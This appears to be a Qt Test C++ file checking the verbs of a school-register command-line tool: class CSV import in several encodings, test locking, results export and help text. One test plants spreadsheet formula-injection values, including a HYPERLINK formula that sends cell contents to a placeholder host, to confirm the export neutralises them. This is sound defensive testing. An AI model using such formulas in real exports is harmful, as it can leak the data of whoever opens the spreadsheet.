/*
 * Runs the registro command's verbs on register files in a temporary directory and checks the exit
 * status, the standard output and the error line. The register is prepared and read back through
 * Registro's own connection, not through the verbs under test, so a verb cannot vouch for itself.
 * The cases expect status 0 for success, 1 when the list or the register is the obstacle, and 2
 * when the command line is wrong. A refusal is also checked for what it leaves behind: the class
 * list or the tests as they were, or no output at all.
 */
#include "core/answers.h"
#include "register/location.h"
#include "register/registro.h"
#include "teacher/csv.h"
#include "tests/support/coretestmain.h"
#include "tests/teacher/answerstrings.h"
#include "tests/teacher/registrorun.h"

#include <QProcess>
#include <QTemporaryDir>

namespace {

using Run = RegistroRun;

QString connectionString(const QString &file)
{
    return Registro::provider() + QStringLiteral("Data Source=") + file;
}

// The rows of a query, each as its columns' texts joined by "|", in the
// register's order.
QStringList query(const QString &file, const QString &statement, const QStringList &columns)
{
    // Declared before the row set that reads through it, so it is destroyed after it.
    Registro::Connection c;
    c.open(connectionString(file));
    Registro::RowSet rows;
    rows.open(statement, c);
    QStringList out;
    for (; !rows.eof(); rows.moveNext()) {
        QStringList values;
        for (const QString &column : columns)
            values.append(Registro::toText(rows.value(column)));
        out.append(values.join(u'|'));
    }
    return out;
}

QStringList students(const QString &file)
{
    // A bare table name stands where other callers pass a SELECT. No sorting is added here, so the
    // import tests see the order the register itself gives.
    return query(file, QStringLiteral("elencoALunni5°Attuale"),
                 {QStringLiteral("NomeAlunno"), QStringLiteral("IdAlunno")});
}

void execute(const QString &file, const QString &statement, const QVariantList &values = {})
{
    // The connection lasts for this call only, so the test does not hold it while registro works
    // on the same file.
    Registro::Connection c;
    c.open(connectionString(file));
    c.execute(statement, values);
}

} // namespace

class TestTeacherVerbs : public QObject
{
    Q_OBJECT
private slots:
    void init();

    void importClass_data();
    void importClass();
    void importClassIsAllOrNothing();
    void testsAndLocks();
    void results();
    void resultsSeparatorAndEmpty();
    void resultsNeutraliseFormulas();
    void help_data();
    void help();

private:
    std::unique_ptr<QTemporaryDir> dir;
    QString path(const char *name) const { return dir->filePath(QString::fromLatin1(name)); }
    QString emptyRegister();
    QString demoRegister();
};

void TestTeacherVerbs::init()
{
    // Qt Test calls init() before each test function and again for each data row. Replacing the
    // pointer deletes the previous directory, so fixed names such as "vuoto.mdb" never meet a file
    // from an earlier case.
    dir = std::make_unique<QTemporaryDir>();
    QVERIFY(dir->isValid());
}

QString TestTeacherVerbs::emptyRegister()
{
    const QString file = path("vuoto.mdb");
    const Run made = registro({QStringLiteral("create"), file});
    // QVERIFY returns without a value and cannot be used in a function that returns a QString, so
    // a register that cannot be made stops the program.
    if (made.status != 0)
        qFatal("registro create: %s", qPrintable(made.err));
    return file;
}

// The tests count on what this register holds: students 101 Rossi Giulia, 102 D'Angelo Chiara and
// 103 Bianchi Niccolò, and the tests 312, 313 and 314.
QString TestTeacherVerbs::demoRegister()
{
    const QString file = path("demo.mdb");
    const Run made = registro({QStringLiteral("create"), file, QStringLiteral("--demo")});
    if (made.status != 0)
        qFatal("registro create --demo: %s", qPrintable(made.err));
    return file;
}

void TestTeacherVerbs::importClass_data()
{
    QTest::addColumn<QByteArray>("csv");
    QTest::addColumn<QStringList>("options");
    QTest::addColumn<int>("status");
    QTest::addColumn<QString>("error");     // part of the one line on stderr
    QTest::addColumn<QStringList>("after"); // the class list: name|code in register order

    // A doubled quote inside quotes is one quote, a semicolon inside quotes belongs to the name,
    // and the last line, with only empty fields, is no student. The codes 30, 12, 21 are in no
    // sorted order, so the result shows that the file's order is kept.
    QTest::newRow("UTF-8 with BOM, semicolons, quotes, codes from the file in the file's order")
        << QByteArray("\xEF\xBB\xBFNomeAlunno;IdAlunno\r\nZanetti Niccol\xC3\xB2;30\r\n"
                      "\"D'Amico \"\"Lulu\"\" Chiara\";12\r\n\"Rossi; Anna\";21\r\n;\r\n")
        << QStringList{QStringLiteral("--codes-from-file")} << 0 << ""
        << QStringList{"Zanetti Niccolò|30", "D'Amico \"Lulu\" Chiara|12", "Rossi; Anna|21"};
    // The bytes F9 and E9 stand where UTF-8 would need continuation bytes after them, so this list
    // cannot be read as UTF-8. The two name columns are joined with a space, and the codes count
    // up from 200.
    QTest::newRow("Windows-1252, commas, codes in sequence")
        << QByteArray("Cognome,Nome\r\nCant\xF9,Irene\r\nSabatini,Jos\xE9\r\n")
        << QStringList{QStringLiteral("--first-code"), QStringLiteral("200")} << 0 << ""
        << QStringList{"Cantù Irene|200", "Sabatini José|201"};
    // The code column comes first here: columns are found by their headings, not by their
    // position. Lines ending in a bare line feed are accepted too.
    QTest::newRow("codes from the file by default")
        << QByteArray("IdAlunno;NomeAlunno\n7;Neri Luca\n") << QStringList{} << 0 << ""
        << QStringList{"Neri Luca|7"};
    QTest::newRow("tab-separated, as spreadsheets copy: no tabs in the names")
        << QByteArray("Cognome\tNome\tIdAlunno\r\nDe Luca\tMartina\t16\r\n") << QStringList{} << 0
        << "" << QStringList{"De Luca Martina|16"};
    // The length has to be given, because QByteArray would otherwise stop at the first zero byte,
    // which is already the fourth. 74 is the two bytes of the mark plus the 72 that follow.
    QTest::newRow("UTF-16 with its mark, as \"Unicode text\" is saved")
        << QByteArray("\xFF\xFE"
                      "\x4E\x00\x6F\x00\x6D\x00\x65\x00\x41\x00\x6C\x00\x75\x00\x6E\x00\x6E\x00\x6F"
                      "\x00\x3B\x00\x49\x00\x64\x00\x41\x00\x6C\x00\x75\x00\x6E\x00\x6E\x00\x6F\x00"
                      "\x0D\x00\x0A\x00\x43\x00\x61\x00\x6E\x00\x74\x00\xF9\x00\x20\x00\x49\x00\x72"
                      "\x00\x65\x00\x6E\x00\x65\x00\x3B\x00\x35\x00\x0D\x00\x0A\x00",
                      74)
        << QStringList{} << 0 << "" << QStringList{"Cantù Irene|5"};
    QTest::newRow("UTF-16 without its mark: refused for what it is")
        << QByteArray("\x4E\x00\x6F\x00\x6D\x00\x65\x00\x41\x00\x6C\x00\x75\x00\x6E\x00\x6E\x00\x6F"
                      "\x00\x3B\x00\x49\x00\x64\x00\x41\x00\x6C\x00\x75\x00\x6E\x00\x6E\x00\x6F\x00"
                      "\x0D\x00\x0A\x00\x43\x00\x61\x00\x6E\x00\x74\x00\xF9\x00\x20\x00\x49\x00\x72"
                      "\x00\x65\x00\x6E\x00\x65\x00\x3B\x00\x35\x00\x0D\x00\x0A\x00",
                      72)
        << QStringList{} << 1 << "riga 1: il file ha byte nulli" << QStringList{};
    QTest::newRow("a bad line: named, nothing written")
        << QByteArray("NomeAlunno;IdAlunno\nVerdi Anna;1\n\"Neri Luca;2\n") << QStringList{} << 1
        << "riga 3: un campo tra virgolette non si chiude" << QStringList{};
    QTest::newRow("a bad code: named, nothing written")
        << QByteArray("NomeAlunno;IdAlunno\nVerdi Anna;1\nNeri Luca;due\n") << QStringList{} << 1
        << "riga 3: il codice \"due\"" << QStringList{};
    // From here on the options are wrong, not the list, so the status is 2 instead of 1.
    QTest::newRow("both ways of coding")
        << QByteArray("NomeAlunno\nA\n") << QStringList{"--codes-from-file", "--first-code", "1"}
        << 2 << "si escludono" << QStringList{};
    QTest::newRow("unknown option") << QByteArray("NomeAlunno\nA\n") << QStringList{"--replace"}
                                    << 2 << "opzione sconosciuta --replace" << QStringList{};
}

void TestTeacherVerbs::importClass()
{
    QFETCH(QByteArray, csv);
    QFETCH(QStringList, options);
    QFETCH(int, status);
    QFETCH(QString, error);
    QFETCH(QStringList, after);

    const QString file = emptyRegister();
    QFile list(path("classe.csv"));
    QVERIFY(list.open(QIODevice::WriteOnly));
    list.write(csv);
    // Closing writes out what is still buffered, so registro finds the whole list.
    list.close();

    const Run run =
        registro(QStringList{QStringLiteral("import-class"), file, list.fileName()} + options);
    QCOMPARE(run.status, status);
    if (status == 0) {
        QCOMPARE(run.err, QString());
    } else {
        QVERIFY2(run.err.contains(error), qPrintable(run.err));
        // Ending in a newline and containing just one means exactly one complete line, so a second
        // message or a missing line end would fail.
        QVERIFY2(run.err.endsWith(u'\n') && run.err.count(u'\n') == 1, qPrintable(run.err));
        QVERIFY(run.err.startsWith(QStringLiteral("registro import-class: ")));
    }
    // Checked after refusals too: the register started empty and has to be empty still.
    QCOMPARE(students(file), after);
}

void TestTeacherVerbs::importClassIsAllOrNothing()
{
    const QString file = demoRegister();
    const QStringList before = students(file);
    QVERIFY(before.contains(QStringLiteral("Rossi Giulia|101")));
    QFile list(path("classe.csv"));
    QVERIFY(list.open(QIODevice::WriteOnly));
    // The first student could go in and only the second takes a code in use, so a check made row
    // by row while writing would leave "Nuovo Primo" behind.
    list.write("NomeAlunno;IdAlunno\nNuovo Primo;500\nRossi Bis;101\n");
    list.close();

    // A code the register has: refused before anything is written.
    Run run = registro({QStringLiteral("import-class"), file, list.fileName()});
    QCOMPARE(run.status, 1);
    QVERIFY2(run.err.contains(QStringLiteral("riga 3: il codice 101 è già nel registro (Rossi "
                                             "Giulia)")),
             qPrintable(run.err));
    QCOMPARE(students(file), before);

    // The register refusing a row halfway: the rows before it go too.
    execute(file,
            QStringLiteral("CREATE TRIGGER rifiuta BEFORE INSERT ON \"elencoALunni5°Attuale\" "
                           "WHEN NEW.NomeAlunno = 'Rifiutato' "
                           "BEGIN SELECT RAISE(ABORT, 'riga rifiutata'); END"));
    // RAISE(ABORT) undoes only the INSERT that set off the trigger. Student 500 would stay unless
    // the import puts all its rows in one transaction and rolls it back when 501 fails.
    QVERIFY(list.open(QIODevice::WriteOnly | QIODevice::Truncate));
    list.write("NomeAlunno;IdAlunno\nNuovo Primo;500\nRifiutato;501\nNuovo Terzo;502\n");
    list.close();
    run = registro({QStringLiteral("import-class"), file, list.fileName()});
    QCOMPARE(run.status, 1);
    QCOMPARE(run.err.count(u'\n'), 1);
    QCOMPARE(students(file), before);

    // A missing register is never made.
    run = registro({QStringLiteral("import-class"), path("manca.mdb"), list.fileName()});
    QCOMPARE(run.status, 1);
    // SQLite creates a missing file on opening unless told not to, so the status alone would not
    // show that no empty register was left behind.
    QVERIFY(!QFile::exists(path("manca.mdb")));
}

void TestTeacherVerbs::testsAndLocks()
{
    const QString file = emptyRegister();
    const QString tests = QStringLiteral("SELECT * FROM Verifiche ORDER BY IdVerifica");
    const QStringList columns = {"IdVerifica", "nome", "pagina", "numero", "bloccato"};

    Run run =
        registro({"add-test", file, "400", "Agenzia di viaggi: clienti e viaggi", "131", "5"});
    QCOMPARE(run.status, 0);
    // A new test starts unlocked: the last column, bloccato, is 0.
    QCOMPARE(query(file, tests, columns), {"400|Agenzia di viaggi: clienti e viaggi|131|5|0"});

    struct Step
    {
        QStringList args;
        int status;
        QString error;
        QString row; // the test's row afterwards
    };
    const QString unlocked = QStringLiteral("400|Agenzia di viaggi: clienti e viaggi|131|5|0");
    const QString locked = QStringLiteral("400|Agenzia di viaggi: clienti e viaggi|131|5|1");
    // The steps run in this order on one register, so a row's expected state depends on those
    // before it. Locking twice is no error, and after the unlock the refused steps must all leave
    // the test unlocked.
    const Step steps[] = {
        {{"lock", file, "400"}, 0, "", locked},
        {{"lock", file, "400"}, 0, "", locked},
        {{"unlock", file, "400"}, 0, "", unlocked},
        {{"lock", file, "999"}, 1, "registro lock: la verifica 999 non è nel registro", unlocked},
        {{"unlock", file, "quattro"}, 2, "\"quattro\"", unlocked},
        {{"add-test", file, "400", "Altro", "1", "1"},
         1,
         "la verifica 400 è già nel registro",
         unlocked},
        {{"add-test", file, "401", "Altro", "uno", "1"}, 2, "pagina e numero", unlocked},
        {{"add-test", file, "401", "Altro"}, 2, "uso: registro add-test", unlocked},
        {{"lock", path("manca.mdb"), "400"}, 1, "registro lock: ", unlocked},
    };
    for (const Step &step : steps) {
        run = registro(step.args);
        const QByteArray what = step.args.join(u' ').toUtf8();
        QVERIFY2(run.status == step.status, what + ": " + run.err.toUtf8());
        QVERIFY2(run.err.contains(step.error), what + ": " + run.err.toUtf8());
        QCOMPARE(run.err.count(u'\n'), step.status == 0 ? 0 : 1);
        // The query returns the whole table, so a test 401 added by a refused step would show up
        // as a second row.
        QCOMPARE(query(file, tests, columns), QStringList{step.row});
    }
}

void TestTeacherVerbs::results()
{
    const QString file = demoRegister();
    const QString &allRight = AnswerStrings::AllRight;
    const QString &nothing = AnswerStrings::NothingChosen;
    // Stored as the result storage stores them; 999 is no longer in the class.
    const QString insert = QStringLiteral("INSERT INTO Valutazioni (IdALunno, IdVerifica, Data, "
                                          "Punteggio, NumComputer, Soluzione) VALUES (?, ?, ?, ?, "
                                          "?, ?)");
    // The results go in as 103, 999, 101, with 999 having the earliest date, so the order expected
    // below can come neither from insertion nor from the date.
    execute(file, insert, {103, 312, QDate(2008, 3, 5), 100, "SERVER", allRight});
    execute(file, insert, {999, 312, QDate(2008, 3, 4), 0, "altro", nothing});
    execute(file, insert, {101, 312, QDate(2008, 3, 5), 29, "14", nothing});
    // A result of another test, which must not appear among those of 312.
    execute(file, insert, {102, 313, QDate(2008, 3, 6), 50, "2", nothing});

    const Run run = registro({"results", file, "312"});
    QCOMPARE(run.status, 0);
    QCOMPARE(run.err, QString());
    // The UTF-8 mark lets a spreadsheet recognise the encoding, without which names such as
    // "Bianchi Niccolò" could be shown garbled.
    QVERIFY(run.out.startsWith("\xEF\xBB\xBF"));
    const Csv::Table table = Csv::read(run.out);
    QVERIFY2(table.ok(), qPrintable(table.problem));
    QCOMPARE(table.separator, u';');
    // The heading and the three results of test 312. The loop below indexes the rows on the
    // strength of this check.
    QCOMPARE(table.rows.size(), 4);

    const QStringList header = {"Alunno",    "IdAlunno",  "Data",      "Punteggio", "Computer",
                                "Domanda 1", "Domanda 2", "Domanda 3", "Domanda 4", "Domanda 5"};
    const QStringList &allRightAnswers = AnswerStrings::AllRightAnswers;
    const QStringList &nothingAnswers = AnswerStrings::NothingChosenAnswers;
    // In the class list's order, then the codes it lacks.
    const QList<QStringList> expected = {
        header,
        QStringList{"Rossi Giulia", "101", "2008-03-05", "29", "14"} + nothingAnswers,
        QStringList{"Bianchi Niccolò", "103", "2008-03-05", "100", "SERVER"} + allRightAnswers,
        QStringList{"", "999", "2008-03-04", "0", "altro"} + nothingAnswers,
    };
    for (qsizetype r = 0; r < expected.size(); ++r) {
        // Compared first, so that a short row fails here and is not read past its end.
        QCOMPARE(table.rows[r].fields.size(), expected[r].size());
        for (qsizetype f = 0; f < expected[r].size(); ++f)
            QCOMPARE(table.rows[r].fields[f], expected[r][f]);
    }
}

// Fields planted by a student's computer reach the spreadsheet as text.
void TestTeacherVerbs::resultsNeutraliseFormulas()
{
    const QString file = demoRegister();
    const QString insert = QStringLiteral("INSERT INTO Valutazioni (IdALunno, IdVerifica, Data, "
                                          "Punteggio, NumComputer, Soluzione) VALUES (?, ?, ?, ?, "
                                          "?, ?)");
    // Spreadsheets may take a cell that begins with one of these characters as a formula: the
    // equals, plus, minus and at signs, and a tab or carriage return before one. The first also
    // holds commas and quotes, so it has to survive the CSV quoting as well.
    const QStringList planted = {
        "=HYPERLINK(\"http://x/?\"&A2&B2,\"7\")", "+1", "-1", "@SUM(A1)", "\t=1", "\r=1"};
    // Six planted values give the codes 101 to 106, one result for each, and the rows are expected
    // back in that same order.
    for (qsizetype i = 0; i < planted.size(); ++i)
        execute(file, insert,
                {101 + int(i), 312, QDate(2008, 3, 5), 50, planted[i],
                 QStringLiteral("QUANTE ENTITÀ HAI INDIVIDUATO NEL DB? =1+1 - ")});
    const Run run = registro({"results", file, "312"});
    QCOMPARE(run.status, 0);
    const Csv::Table table = Csv::read(run.out);
    QVERIFY2(table.ok(), qPrintable(table.problem));
    QCOMPARE(table.rows.size(), 1 + planted.size());
    for (qsizetype i = 0; i < planted.size(); ++i) {
        // Field 4 is the computer. An apostrophe goes in front and the rest stays as it was: "+1"
        // comes out as "'+1".
        QCOMPARE(table.rows[1 + i].fields[4], u'\'' + planted[i]);
        // The stored solution begins with the question's text, and only the answer cut out of it
        // begins with "=". The apostrophe therefore has to be added after the solution is split,
        // not before.
        QCOMPARE(table.rows[1 + i].fields[5], "'=1+1");
    }
}

void TestTeacherVerbs::resultsSeparatorAndEmpty()
{
    const QString file = demoRegister();
    execute(file,
            QStringLiteral("INSERT INTO Valutazioni (IdAlunno, IdVerifica, Data, Punteggio, "
                           "NumComputer, Soluzione) VALUES (?, ?, ?, ?, ?, ?)"),
            {102, 313, QDate(2009, 1, 9), 7, "3", "QUANTE ENTITÀ HAI INDIVIDUATO NEL DB? §2§ - "});

    Run run = registro({"results", file, "313", "--separator", ","});
    QCOMPARE(run.status, 0);
    Csv::Table table = Csv::read(run.out);
    QCOMPARE(table.separator, u',');
    QCOMPARE(table.rows.size(), 2);
    // The stored solution answers only the first question. The other four still get their fields,
    // empty, so the columns stay under their headings.
    QCOMPARE(table.rows[1].fields, (QStringList{"D'Angelo Chiara", "102", "2009-01-09", "7", "3",
                                                "§2§", "", "", "", ""}));

    // A test without results: the header alone.
    run = registro({"results", file, "314"});
    // Test 314 is in the register, so having no results is a success, while the unknown 999 below
    // gives status 1.
    QCOMPARE(run.status, 0);
    table = Csv::read(run.out);
    QCOMPARE(table.rows.size(), 1);
    QCOMPARE(table.rows[0].fields.size(), 5 + 5); // five fields, five questions

    const struct
    {
        QStringList args;
        int status;
        QString error;
    } refusals[] = {
        {{"results", file, "999"}, 1, "registro results: la verifica 999 non è nel registro"},
        {{"results", file, "313", "--separator", "ab"}, 2, "separatore"},
        {{"results", file, "313", "--separator"}, 2, "--separator vuole un valore"},
        {{"results", file}, 2, "uso: registro results"},
    };
    for (const auto &r : refusals) {
        run = registro(r.args);
        QCOMPARE(run.status, r.status);
        QVERIFY2(run.err.contains(r.error), qPrintable(run.err));
        QCOMPARE(run.err.count(u'\n'), 1);
        // Nothing may reach the standard output on a refusal, or a redirected file would pass for
        // a table of results.
        QVERIFY(run.out.isEmpty());
    }
}

// The second column is a piece of text that the verb's own help must contain, enough to tell that
// it describes its arguments or its default.
void TestTeacherVerbs::help_data()
{
    QTest::addColumn<QString>("verb");
    QTest::addColumn<QString>("says");
    QTest::newRow("import-class") << "import-class"
                                  << "--first-code N";
    QTest::newRow("add-test") << "add-test"
                              << "PAGINA";
    QTest::newRow("lock") << "lock"
                          << "FILE ID";
    QTest::newRow("unlock") << "unlock"
                            << "FILE ID";
    QTest::newRow("results: the Italian separator by default") << "results"
                                                               << "punto e virgola";
}

void TestTeacherVerbs::help()
{
    QFETCH(QString, verb);
    QFETCH(QString, says);
    const Run run = registro({verb, QStringLiteral("--help")});
    // Help that was asked for is a success on the standard output, and needs no register. The same
    // usage text after a wrong command line is an error with status 2.
    QCOMPARE(run.status, 0);
    const QString out = QString::fromUtf8(run.out);
    QVERIFY2(out.startsWith(QStringLiteral("uso: registro ") + verb), qPrintable(out));
    QVERIFY2(out.contains(says), qPrintable(out));
    // The general help lists the verb too.
    QVERIFY(QString::fromUtf8(registro({QStringLiteral("--help")}).out).contains(verb));
}

VUVA_CORE_TEST_MAIN(TestTeacherVerbs)
#include "tst_teacherverbs.moc"
